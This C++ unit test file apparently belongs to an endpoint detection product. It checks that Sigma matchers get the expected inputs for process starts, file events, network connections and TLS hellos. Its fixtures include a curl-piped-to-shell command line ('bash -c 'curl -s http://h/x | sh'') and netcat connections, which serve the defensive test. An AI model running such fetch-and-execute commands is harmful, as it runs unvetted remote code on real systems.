// ConfigZero's Sigma matchers on their routes (channels 1725 to 1730): the
// whole ConfigZero compiled, an event of each kind walked down its route as
// the bus would (the message filters evaluated, the model's enhancers, the
// formatted strings and the matchers run; the cloud, the template engine and
// the other content passed by), with a matcher file on the kind's channel
// whose one pattern is the whole expected input stream. A hit proves every
// input, its order and the empty text of an absent source at once.

#include <gtest/gtest.h>

#include <fstream>
#include <map>
#include <memory>
#include <sstream>
#include <string>
#include <vector>

#include "core/config/event_ids.h"
#include "core/event_manifest.h"
#include "core/populate_event.h"
#include "core/testing/compiled_configuration.h"
#include "core/testing/recording_bus.h"
#include "detect/enhancers/formatted_string_enhancer.h"
#include "detect/enhancers/template_dfa.h"
#include "detect/filters/message_filter.h"
#include "detect/model/sm_enhancer.h"
#include "detect/model/tests/sm_test_support.h"
#include "runtime/testing/trace_capture.h"
#include "sim/content/enhancer_content.h"
#include "sim/content/regex_compiler.h"

namespace {

using namespace qv::testing;

constexpr USHORT kBehaviorMatchCount = 7449;
constexpr USHORT kTemplateInstanceId = 744;

std::string ConfigZeroSource()
{
    std::ifstream in(QV_CONFIGZERO_SOURCE);
    std::ostringstream all;
    all << in.rdbuf();
    return all.str();
}

// A pattern that matches exactly the inputs joined by a unit 0.
std::string WholeStream(const std::vector<std::string> &inputs)
{
    std::string pattern = "^";
    for (size_t i = 0; i < inputs.size(); ++i) {
        if (i != 0) {
            pattern += "\\x00";
        }
        for (const char c : inputs[i]) {
            if (std::string(".^$*+?()[]{}|\\-").find(c) != std::string::npos) {
                pattern += '\\';
            }
            pattern += c;
        }
    }
    return pattern + "$";
}

UNICODE_STRING View(const std::u16string &text)
{
    const auto bytes = static_cast<USHORT>(text.size() * sizeof(WCHAR));
    return UNICODE_STRING{bytes, bytes, const_cast<PWSTR>(reinterpret_cast<const WCHAR *>(text.data()))};
}

ULONG64 NumberOf(IEvent *event, USHORT field)
{
    const void *value = event->GetFieldData(field);
    ULONG64 number = ~0ull;
    if (value != nullptr) {
        number = 0;
        memcpy(&number, value,
               field == FIELD_TAGS_ENTRY_VALUE || field == kTemplateInstanceId || field == kBehaviorMatchCount ? 4 : 8);
    }
    return number;
}

class ConfigZeroSigmaRoutesTest : public ::testing::Test {
protected:
    void SetUp() override
    {
        ASSERT_TRUE(m_Zero.Ok()) << m_Zero.Error();
        ASSERT_TRUE(m_World.Ready);
        m_Bus.SetContext(m_World.Program().Context());
        m_Dispatch.Bus = &m_Bus;
        ASSERT_EQ(m_World.ConfigureFrom(m_Zero.Sub(), &m_Bus), STATUS_SUCCESS);
        ASSERT_NE(m_World.Actor(), nullptr);
    }
    void TearDown() override
    {
        m_Bus.ReleaseThrown();
        for (IEventReceiver *receiver : m_Receivers) {
            receiver->Release();
        }
        for (auto &[config, enhancer] : m_Formatters) {
            enhancer->Release();
        }
        for (auto &[config, matcher] : m_Matchers) {
            matcher->Release();
        }
        for (auto &[config, filter] : m_Filters) {
            filter->Release();
        }
    }

    // A completed event of ConfigZero's manifest from (field, value) pairs;
    // its other mandatory fields are zero (empty texts and buffers).
    template <typename... Pairs>
    IEvent *Event(ULONG eventId, Pairs... given)
    {
        std::vector<std::pair<USHORT, const void *>> pairs;
        Collect(&pairs, given...);
        return Build(eventId, pairs);
    }
    IEvent *Build(ULONG eventId, const std::vector<std::pair<USHORT, const void *>> &pairs)
    {
        IPopulateEvent *populate = nullptr;
        if (!NT_SUCCESS(m_World.Program().Create(CLID_PopulateEvent, IID_IPopulateEvent,
                                                 reinterpret_cast<void **>(&populate)))) {
            return nullptr;
        }
        TraceCapture trace;
        NTSTATUS status = populate->InitializeEvent(eventId, &m_Bus);
        for (const auto &[field, value] : pairs) {
            if (NT_SUCCESS(status)) {
                status = populate->SetFieldData(field, value);
            }
        }
        static const ULONG64 zeros[2] = {0, 0};
        static const WCHAR none[1] = {0};
        const UNICODE_STRING emptyText{0, 0, const_cast<PWSTR>(none)};
        const SIZED_BUFFER emptyBuffer{0, reinterpret_cast<UCHAR *>(const_cast<ULONG64 *>(zeros))};
        const EventInfoManifest *manifest = m_Zero.Manifest();
        for (ULONG i = 0; NT_SUCCESS(status) && i < manifest->EventCount; ++i) {
            const MANIFEST_EVENT_ENTRY &entry = manifest->Events[i];
            if (entry.EventId != eventId) {
                continue;
            }
            const size_t size = (entry.Flags & EVENT_FLAG_WIDE_FIELD_ENTRIES) ? 8 : 6;
            for (USHORT f = 0; NT_SUCCESS(status) && f < entry.FieldCount; ++f) {
                EVENT_FIELD_ENTRY field;
                memcpy(&field, static_cast<const UCHAR *>(entry.Fields) + f * size, sizeof(field));
                USHORT type = 0;
                if ((field.Flags & EVENT_FIELD_OPTIONAL) != 0 || populate->GetFieldData(field.FieldId) != nullptr ||
                    !NT_SUCCESS(m_Bus.GetFieldType(field.FieldId, &type))) {
                    continue;
                }
                const void *zero = (type & 0x2000) != 0   ? static_cast<const void *>(&emptyText)
                                   : (type & 0x4000) != 0 ? static_cast<const void *>(&emptyBuffer)
                                                          : static_cast<const void *>(zeros);
                status = populate->SetFieldData(field.FieldId, zero);
            }
        }
        IEvent *event = nullptr;
        if (NT_SUCCESS(status)) {
            status = populate->CompleteEvent(&event, 0);
        }
        populate->Release();
        EXPECT_EQ(status, STATUS_SUCCESS) << trace.Text();
        return NT_SUCCESS(status) ? event : nullptr;
    }
    static void Collect(std::vector<std::pair<USHORT, const void *>> *) {}
    template <typename T, typename... Rest>
    static void Collect(std::vector<std::pair<USHORT, const void *>> *pairs, USHORT field, const T *value, Rest... rest)
    {
        pairs->emplace_back(field, value);
        Collect(pairs, rest...);
    }

    // A start recorded in the model as ConfigZero's route does (event
    // disposition 1), so that later events of the process or its children
    // find it; a null command line leaves the record without one.
    void Record(ULONG64 upid, ULONG64 pid, const std::u16string &image, const std::u16string *commandLine)
    {
        const ULONG64 parent = 0x1, session = 0x2;
        const UNICODE_STRING imageText = View(image);
        // A copy that outlives the event's build (the conditional makes a temporary).
        const std::u16string command = commandLine != nullptr ? *commandLine : std::u16string();
        const UNICODE_STRING commandText = View(command);
        IEvent *start = commandLine != nullptr
                            ? Event(EVENT_PROCESS_EXECUTED, FIELD_PROCESS_UPID, &upid, FIELD_SOURCE_PROCESS_UPID,
                                    &parent, FIELD_SESSION_UPID, &session, FIELD_RAW_PROCESS_ID, &pid,
                                    FIELD_IMAGE_FILE_NAME, &imageText, FIELD_COMMAND_LINE, &commandText)
                            : Event(EVENT_PROCESS_EXECUTED, FIELD_PROCESS_UPID, &upid, FIELD_SOURCE_PROCESS_UPID,
                                    &parent, FIELD_SESSION_UPID, &session, FIELD_RAW_PROCESS_ID, &pid,
                                    FIELD_IMAGE_FILE_NAME, &imageText);
        ASSERT_NE(start, nullptr);
        EXPECT_EQ(m_World.Actor()->Apply(&m_Bus, start, 1), STATUS_SUCCESS);
        start->Release();
    }

    // The matchers of a channel get a file of one pattern, record
    // {pattern, 0, pattern, 0}, now and when they are made.
    void Deliver(ULONG channel, const std::string &pattern, ULONG patternId)
    {
        qvsim::RegexBlobOptions options;
        options.Alphabet = qvsim::RegexAlphabet::Utf16Units;
        std::vector<uint8_t> blob;
        qvsim::RegexBlobReport report;
        std::string error;
        ASSERT_TRUE(qvsim::CompileRegexBlob({pattern}, options, &blob, &report, &error)) << pattern << ": " << error;
        const std::vector<uint8_t> &file = m_Files[channel] =
            qv::content::WriteTemplateMatcherChannelFile({{{{patternId, 0, patternId, 0}}, blob}});
        for (const auto &[config, matcher] : m_Matchers) {
            if (static_cast<const TEMPLATE_MATCHER_CONFIG *>(config)->ChannelId == channel) {
                ASSERT_EQ(matcher->OnChannelFile(&m_Bus, channel, file.data(), file.size()), STATUS_SUCCESS);
            }
        }
    }

    // The event down its route; the matchers' events it gives.
    std::vector<IEvent *> Run(IEvent *event)
    {
        m_Bus.ReleaseThrown();
        const SubConfig *sub = m_Zero.Sub();
        bool routed = false;
        for (ULONG i = 0; i < sub->RoutedEventCount; ++i) {
            if (sub->RoutedEventIds[i] != event->GetEventId()) {
                continue;
            }
            routed = true;
            for (USHORT r = 0; r < sub->Routes[i].RootCount; ++r) {
                RunNode(sub->FilterNodes[sub->Routes[i].Roots[r]], event);
            }
        }
        EXPECT_TRUE(routed);
        std::vector<IEvent *> thrown;
        for (const auto &t : m_Bus.Throws()) {
            thrown.push_back(t.Event);
        }
        return thrown;
    }

    void RunNode(const FilterNode &node, IEvent *event)
    {
        const ComponentEntry &filter = m_Zero.Sub()->Filters[node.FilterIndex];
        bool yes = false;
        if (filter.ClassId == CLID_MessageFilter) {
            yes = Filter(filter)->Filter(&m_Dispatch, event) != 0;
        }
        RunBranch(yes ? node.Yes : node.No, event);
    }

    void RunBranch(const FilterBranch &branch, IEvent *event)
    {
        const SubConfig *sub = m_Zero.Sub();
        for (USHORT op = 0; op < branch.OpCount; ++op) {
            const DispatchOp at = branch.Ops[op];
            if (at.Opcode == DISPATCH_OP_RUN_NODE) {
                RunNode(sub->FilterNodes[at.Argument], event);
            } else if (at.Opcode == DISPATCH_OP_NOW || at.Opcode == DISPATCH_OP_DEFERRED) {
                const ComponentEntry &receiver = sub->Receivers[sub->Dispatches[at.Argument].ReceiverIndex];
                Dispatch(receiver, event);
            }
        }
    }

    void Dispatch(const ComponentEntry &receiver, IEvent *event)
    {
        TraceCapture trace;
        const void *config = receiver.Configuration;
        switch (receiver.ClassId) {
        case CLID_SMEnhancer:
            if (m_SmEnhancers.count(config) == 0) {
                IEventReceiver *made = nullptr;
                ASSERT_EQ(
                    m_World.Program().Create(CLID_SMEnhancer, IID_IEventReceiver, reinterpret_cast<void **>(&made)),
                    STATUS_SUCCESS);
                m_Receivers.push_back(made);
                auto *enhancer = static_cast<SMEnhancer *>(static_cast<EnhancerBase *>(made));
                ASSERT_EQ(enhancer->SetConfiguration(config, receiver.ConfigurationSize), STATUS_SUCCESS);
                m_SmEnhancers[config] = enhancer;
            }
            m_SmEnhancers[config]->Enhance(&m_Bus, event);
            break;
        case CLID_FormattedStringEnhancer:
            if (m_Formatters.count(config) == 0) {
                auto *enhancer = new (QvPoolMarker{}, 0) FormattedStringEnhancer(nullptr);
                m_Formatters[config] = enhancer;
                ASSERT_EQ(enhancer->PrepareSetConfiguration(config, receiver.ConfigurationSize, nullptr, &m_Bus),
                          STATUS_SUCCESS)
                    << trace.Text();
            }
            m_Formatters[config]->HandleEvent(&m_Dispatch, event, 0);
            break;
        case CLID_TemplateDfaMatcherActor:
            if (m_Matchers.count(config) == 0) {
                auto *matcher = new (QvPoolMarker{}, 0) TemplateDfaMatcherActor(nullptr);
                m_Matchers[config] = matcher;
                ASSERT_EQ(matcher->ConfigureRecord(config, receiver.ConfigurationSize, &m_Bus), STATUS_SUCCESS)
                    << trace.Text();
                const ULONG channel = static_cast<const TEMPLATE_MATCHER_CONFIG *>(config)->ChannelId;
                const auto file = m_Files.find(channel);
                if (file != m_Files.end()) {
                    ASSERT_EQ(matcher->OnChannelFile(&m_Bus, channel, file->second.data(), file->second.size()),
                              STATUS_SUCCESS)
                        << trace.Text();
                }
            }
            m_Matchers[config]->HandleEvent(&m_Dispatch, event, 0);
            break;
        default:
            break; // the cloud, the model's writer, the template engine, other content
        }
    }

    MessageFilter *Filter(const ComponentEntry &entry)
    {
        const void *key = entry.Configuration; // packed: copied out
        auto found = m_Filters.find(key);
        if (found != m_Filters.end()) {
            return found->second;
        }
        auto *filter = new (QvPoolMarker{}, 0) MessageFilter(nullptr);
        const auto *start = static_cast<const UCHAR *>(m_Zero.Blob());
        EXPECT_EQ(filter->Configure(entry.Configuration, entry.ConfigurationSize,
                                    MfBounds{start, start + m_Zero.Size()}, false),
                  STATUS_SUCCESS);
        m_Filters[key] = filter;
        return filter;
    }

    // The one record event of the pattern a run gave (count 0), null when
    // there is none; the count event must follow it.
    IEvent *Detection(const std::vector<IEvent *> &thrown, ULONG pattern)
    {
        IEvent *found = nullptr;
        size_t records = 0;
        for (IEvent *event : thrown) {
            EXPECT_EQ(event->GetEventId(), EVENT_BEHAVIOR_DETECTED);
            if (NumberOf(event, kBehaviorMatchCount) == 0) {
                ++records;
                if (NumberOf(event, FIELD_TAGS_ENTRY_VALUE) == pattern) {
                    found = event;
                }
            }
        }
        EXPECT_EQ(thrown.size(), records == 0 ? 0 : records + 1) << "a count event after the records";
        return found;
    }

    CompiledConfiguration m_Zero{ConfigZeroSource()};
    SmWorld m_World;
    RecordingBus m_Bus{m_Zero.Ok() ? m_Zero.Manifest() : nullptr};
    EVENT_DISPATCH_INFO m_Dispatch{};
    std::map<ULONG, std::vector<uint8_t>> m_Files;
    std::vector<IEventReceiver *> m_Receivers;
    std::map<const void *, SMEnhancer *> m_SmEnhancers;
    std::map<const void *, FormattedStringEnhancer *> m_Formatters;
    std::map<const void *, TemplateDfaMatcherActor *> m_Matchers;
    std::map<const void *, MessageFilter *> m_Filters;
};

constexpr ULONG64 kParent = 0x7001, kChild = 0x7002, kActor = 0x7003, kStranger = 0x7004;

// A start's inputs: its image, command line, the parent's image and command
// line from the model, its directory, user, process id and the parent's
// process id; a source the start or the model lacks is the empty text.
TEST_F(ConfigZeroSigmaRoutesTest, StartsMatchOverTheirOwnAndTheirParentsInputs)
{
    const std::u16string parentCommand = u"bash -c 'curl -s http://h/x | sh'";
    Record(kParent, 4242, u"/usr/bin/bash", &parentCommand);
    Record(0x7005, 4343, u"/usr/sbin/cron", nullptr);
    const std::u16string image = u"/usr/bin/curl", command = u"curl -s http://h/x", directory = u"/tmp/work";
    const UNICODE_STRING imageText = View(image), commandText = View(command), directoryText = View(directory);
    const ULONG64 session = 0x2, pid = 5151, stranger = kStranger, cronChild = 0x7005;
    const ULONG user = 1000;
    struct Case {
        const char *Label;
        ULONG64 Parent;
        bool Full; // the start's own texts present
        std::vector<std::string> Inputs;
    };
    const Case cases[] = {
        {"a start of a recorded parent",
         kParent,
         true,
         {"/usr/bin/curl", "curl -s http://h/x", "/usr/bin/bash", "bash -c 'curl -s http://h/x | sh'", "/tmp/work",
          "1000", "5151", "4242"}},
        {"a parent the model has no record of, a start without its texts",
         stranger,
         false,
         {"", "", "", "", "", "1000", "5151", ""}},
        {"a parent recorded without a command line",
         cronChild,
         false,
         {"", "", "/usr/sbin/cron", "", "", "1000", "5151", "4343"}},
    };
    ULONG pattern = 60001;
    for (const Case &c : cases) {
        SCOPED_TRACE(c.Label);
        Deliver(1725, WholeStream(c.Inputs), pattern);
        IEvent *start = c.Full
                            ? Event(EVENT_PROCESS_EXECUTED, FIELD_PROCESS_UPID, &kChild, FIELD_PARENT_PROCESS_UPID,
                                    &c.Parent, FIELD_SOURCE_PROCESS_UPID, &c.Parent, FIELD_SESSION_UPID, &session,
                                    FIELD_RAW_PROCESS_ID, &pid, FIELD_USER_ID, &user, FIELD_IMAGE_FILE_NAME, &imageText,
                                    FIELD_COMMAND_LINE, &commandText, FIELD_CURRENT_DIRECTORY, &directoryText)
                            : Event(EVENT_PROCESS_EXECUTED, FIELD_PROCESS_UPID, &kChild, FIELD_PARENT_PROCESS_UPID,
                                    &c.Parent, FIELD_SOURCE_PROCESS_UPID, &c.Parent, FIELD_SESSION_UPID, &session,
                                    FIELD_RAW_PROCESS_ID, &pid, FIELD_USER_ID, &user);
        ASSERT_NE(start, nullptr);
        IEvent *detection = Detection(Run(start), pattern);
        ASSERT_NE(detection, nullptr) << "no hit of " << WholeStream(c.Inputs);
        EXPECT_EQ(NumberOf(detection, kTemplateInstanceId), pattern);
        EXPECT_EQ(NumberOf(detection, FIELD_PROCESS_UPID), kChild);
        start->Release();
        ++pattern;
    }
}

// The file operations' inputs: the path (the new one of a rename), the
// acting process's image from the model, and a rename's previous path.
TEST_F(ConfigZeroSigmaRoutesTest, FileOperationsMatchWithTheActingProcesssImage)
{
    Record(kActor, 3131, u"/usr/bin/touch", nullptr);
    const std::u16string created = u"/tmp/sarnel-sigma/new.sh", previous = u"/tmp/sarnel-sigma/old.sh";
    const UNICODE_STRING path = View(created), old = View(previous);
    const ULONG zero = 0;
    struct Case {
        const char *Label;
        ULONG Event;
        ULONG Channel;
        ULONG64 Process;
        std::vector<std::string> Inputs;
    };
    const Case cases[] = {
        {"a create", EVENT_FILE_CREATE_INFO, 1726, kActor, {"/tmp/sarnel-sigma/new.sh", "/usr/bin/touch"}},
        {"a create of a process the model has no record of",
         EVENT_FILE_CREATE_INFO,
         1726,
         kStranger,
         {"/tmp/sarnel-sigma/new.sh", ""}},
        {"a delete", EVENT_FILE_DELETE_INFO, 1727, kActor, {"/tmp/sarnel-sigma/new.sh", "/usr/bin/touch"}},
        {"a rename",
         EVENT_FILE_RENAME_INFO,
         1728,
         kActor,
         {"/tmp/sarnel-sigma/new.sh", "/usr/bin/touch", "/tmp/sarnel-sigma/old.sh"}},
    };
    ULONG pattern = 60101;
    for (const Case &c : cases) {
        SCOPED_TRACE(c.Label);
        Deliver(c.Channel, WholeStream(c.Inputs), pattern);
        IEvent *event = c.Event == EVENT_FILE_RENAME_INFO
                            ? Event(c.Event, FIELD_CONTEXT_PROCESS_ID, &c.Process, FIELD_CONFIGURATION_NAME, &path,
                                    FIELD_PREVIOUS_FILE_PATH, &old, FIELD_USER_ID, &zero)
                            : Event(c.Event, FIELD_CONTEXT_PROCESS_ID, &c.Process, FIELD_CONFIGURATION_NAME, &path,
                                    FIELD_USER_ID, &zero);
        ASSERT_NE(event, nullptr);
        IEvent *detection = Detection(Run(event), pattern);
        ASSERT_NE(detection, nullptr) << "no hit of " << WholeStream(c.Inputs);
        EXPECT_EQ(NumberOf(detection, FIELD_CONTEXT_PROCESS_ID), c.Process);
        event->Release();
        ++pattern;
    }
}

// Connects and accepts: the image, the destination address and port, the
// source address and port, and whether the process initiated; an accept's
// destination is its local end; IPv6 addresses in their full form.
TEST_F(ConfigZeroSigmaRoutesTest, ConnectionsMatchWithTheirEndsAsAddressText)
{
    Record(kActor, 3131, u"/usr/bin/nc", nullptr);
    const ULONG local4 = 0xC0A80005, remote4 = 0x0A010203; // host order
    std::vector<UCHAR> local6(16, 0), remote6(16, 0);
    local6[15] = 1;
    remote6[0] = 0x20;
    remote6[1] = 0x01;
    remote6[2] = 0x0D;
    remote6[3] = 0xB8;
    remote6[14] = 0xAB;
    remote6[15] = 0x01;
    const SIZED_BUFFER local6Buffer{16, local6.data()}, remote6Buffer{16, remote6.data()};
    const USHORT localPort = 41000, remotePort = 443;
    const std::string l6 = "0000:0000:0000:0000:0000:0000:0000:0001", r6 = "2001:0db8:0000:0000:0000:0000:0000:ab01";
    struct Case {
        const char *Label;
        ULONG Event;
        std::vector<std::string> Inputs;
    };
    const Case cases[] = {
        {"an IPv4 connect",
         EVENT_NETWORK_CONNECT_IP4,
         {"/usr/bin/nc", "10.1.2.3", "443", "192.168.0.5", "41000", "true"}},
        {"an IPv4 accept",
         EVENT_NETWORK_ACCEPT_IP4,
         {"/usr/bin/nc", "192.168.0.5", "41000", "10.1.2.3", "443", "false"}},
        {"an IPv6 connect", EVENT_NETWORK_CONNECT_IP6, {"/usr/bin/nc", r6, "443", l6, "41000", "true"}},
        {"an IPv6 accept", EVENT_NETWORK_ACCEPT_IP6, {"/usr/bin/nc", l6, "41000", r6, "443", "false"}},
    };
    ULONG pattern = 60201;
    for (const Case &c : cases) {
        SCOPED_TRACE(c.Label);
        Deliver(1729, WholeStream(c.Inputs), pattern);
        const bool six = c.Event == EVENT_NETWORK_CONNECT_IP6 || c.Event == EVENT_NETWORK_ACCEPT_IP6;
        IEvent *event = six ? Event(c.Event, FIELD_CONTEXT_PROCESS_ID, &kActor, FIELD_NET_LOCAL_ADDRESS_IP6,
                                    &local6Buffer, FIELD_NET_REMOTE_ADDRESS_IP6, &remote6Buffer, FIELD_NET_LOCAL_PORT,
                                    &localPort, FIELD_NET_REMOTE_PORT, &remotePort)
                            : Event(c.Event, FIELD_CONTEXT_PROCESS_ID, &kActor, FIELD_NET_LOCAL_ADDRESS_IP4, &local4,
                                    FIELD_NET_REMOTE_ADDRESS_IP4, &remote4, FIELD_NET_LOCAL_PORT, &localPort,
                                    FIELD_NET_REMOTE_PORT, &remotePort);
        ASSERT_NE(event, nullptr);
        IEvent *detection = Detection(Run(event), pattern);
        ASSERT_NE(detection, nullptr) << "no hit of " << WholeStream(c.Inputs);
        EXPECT_EQ(NumberOf(detection, FIELD_CONTEXT_PROCESS_ID), kActor);
        event->Release();
        ++pattern;
    }
}

// A TLS client hello: the image, the server's name, its address (IPv4 when
// the hello has one, else IPv6) and port, initiated.
TEST_F(ConfigZeroSigmaRoutesTest, TlsHellosMatchWithTheServersNameAndAddress)
{
    Record(kActor, 3131, u"/usr/bin/curl", nullptr);
    const std::u16string name = u"sigma.example.test";
    const UNICODE_STRING nameText = View(name);
    const ULONG remote4 = 0x0A010203;
    std::vector<UCHAR> remote6(16, 0);
    remote6[15] = 2;
    const SIZED_BUFFER remote6Buffer{16, remote6.data()};
    const USHORT port = 443;
    Deliver(1730, WholeStream({"/usr/bin/curl", "sigma.example.test", "10.1.2.3", "443", "true"}), 60301);
    IEvent *hello = Event(EVENT_TLS_CLIENT_HELLO, FIELD_CONTEXT_PROCESS_ID, &kActor, FIELD_DOMAIN_NAME, &nameText,
                          FIELD_NET_REMOTE_ADDRESS_IP4, &remote4, FIELD_NET_REMOTE_PORT, &port);
    ASSERT_NE(hello, nullptr);
    EXPECT_NE(Detection(Run(hello), 60301), nullptr);
    hello->Release();
    Deliver(
        1730,
        WholeStream({"/usr/bin/curl", "sigma.example.test", "0000:0000:0000:0000:0000:0000:0000:0002", "443", "true"}),
        60302);
    hello = Event(EVENT_TLS_CLIENT_HELLO, FIELD_CONTEXT_PROCESS_ID, &kActor, FIELD_DOMAIN_NAME, &nameText,
                  FIELD_NET_REMOTE_ADDRESS_IP6, &remote6Buffer, FIELD_NET_REMOTE_PORT, &port);
    ASSERT_NE(hello, nullptr);
    EXPECT_NE(Detection(Run(hello), 60302), nullptr);
    hello->Release();
}

} // namespace
